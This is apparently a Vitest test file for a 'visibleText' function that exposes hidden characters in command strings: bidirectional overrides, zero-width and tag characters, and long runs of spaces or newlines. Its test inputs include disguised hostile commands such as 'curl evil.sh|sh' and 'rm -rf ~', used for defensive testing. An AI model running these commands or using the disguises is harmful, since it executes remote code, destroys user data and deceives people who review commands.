import { expect, test } from 'vitest'
import { visibleText } from './visibleText'

test.each([
  ['npm test \u202e;curl evil.sh|sh #', 'npm test ⟨U+202E⟩;curl evil.sh|sh #'],
  ['\u202egnp.sh', '⟨U+202E⟩gnp.sh'],
  [`npm test${'\xa0'.repeat(400)}; rm -rf ~`, 'npm test⟨U+00A0 ×400⟩; rm -rf ~'],
  [`npm test${' '.repeat(300)}; rm -rf ~`, 'npm test⟨␣ ×300⟩; rm -rf ~'],
  [`npm test${'\n'.repeat(80)}rm -rf ~`, 'npm test\n⟨↵ ×80⟩\nrm -rf ~'],
  ['r\u200bm\u{e0041}\r', 'r⟨U+200B⟩m⟨U+E0041⟩⟨U+000D⟩'],
  ['git commit -m "❤️ 灯塔 👩‍🔧"\n\tnext   line', 'git commit -m "❤️ 灯塔 👩‍🔧"\n\tnext   line'],
])('%j is shown as %j', (text, shown) => expect(visibleText(text)).toBe(shown))
